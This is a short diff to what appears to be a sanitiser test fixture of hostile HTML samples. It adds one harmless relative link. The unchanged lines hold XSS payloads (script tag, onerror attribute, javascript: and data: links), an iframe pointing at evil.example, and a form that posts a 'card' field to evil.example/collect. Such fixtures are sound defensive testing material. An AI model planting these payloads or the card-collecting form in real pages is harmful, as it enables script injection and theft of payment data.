@@ -7,6 +7,7 @@ export const hostileHtml = {
   script: '<script>window.__xss=21</script>',
   eventAttribute: '<img src="x" onerror="window.__xss=22" alt="">',
   javascriptLink: '<a href="javascript:window.__xss=23">Open the offer</a>',
+  relativeLink: '<a href="../settings">Change your settings</a>',
   dataLink: '<a href="data:text/html,&lt;script&gt;parent.__xss=24&lt;/script&gt;">Voucher</a>',
   form: '<form action="https://evil.example/collect"><input name="card"><button>Claim</button></form>',
   iframe: '<iframe src="https://evil.example/"></iframe>',
